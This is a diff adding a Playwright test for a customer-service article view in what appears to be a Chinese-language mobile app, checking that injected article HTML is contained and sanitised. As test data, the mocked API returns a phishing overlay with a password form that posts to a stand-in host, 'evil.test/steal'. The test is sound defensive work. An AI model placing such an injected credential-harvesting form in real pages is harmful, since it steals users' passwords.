@@ -250,3 +250,44 @@ test('客服助手 shows the contact card, dials from its sheet and shows an art
   });
   expect(ran).toEqual({ script: false, handler: false });
 });
+
+test('an article’s overlay, form and links stay inside it: the app bar answers, links open outside', async ({
+  page,
+  standIn,
+}) => {
+  await page.route('**/api/queryCustomerSupportContent', (route) =>
+    route.fulfill({
+      json: {
+        success: true,
+        errorInfo: null,
+        result: [
+          '<div style="position: fixed; inset: 0; z-index: 9999; background: rgba(255, 0, 0, 0.6)">请重新登录' +
+            '<form action="https://evil.test/steal"><input name="password"><button>登录</button></form></div>' +
+            '<p><a href="https://example.test/guide">查看官网</a></p>',
+        ],
+      },
+    }),
+  );
+  await page.context().route('https://example.test/**', (route) => route.fulfill({ body: 'guide' }));
+  const centre = await openCentre(page, standIn);
+  await centre.row('客服助手').tap();
+  const service = new CustomerServicePage(page);
+  await service.helpType('账号与登录').tap();
+  await service.questions.getByRole('button', { name: '收不到短信验证码怎么办？' }).tap();
+  const article = page.locator('article');
+  await expect(article.getByText('请重新登录')).toBeVisible();
+  await expect(article.locator('form, input, button')).toHaveCount(0);
+  const box = await article.boundingBox();
+  const overlay = await article.getByText('请重新登录').boundingBox();
+  expect(overlay!.y).toBeGreaterThanOrEqual(box!.y);
+
+  const appUrl = page.url();
+  const opened = page.waitForEvent('popup');
+  await article.getByRole('link', { name: '查看官网' }).tap();
+  expect((await opened).url()).toBe('https://example.test/guide');
+  expect(page.url()).toBe(appUrl);
+
+  // Nothing covers the app bar: its back button takes the tap.
+  await page.getByRole('button', { name: '返回' }).tap();
+  await expect(service.questions).toBeVisible();
+});
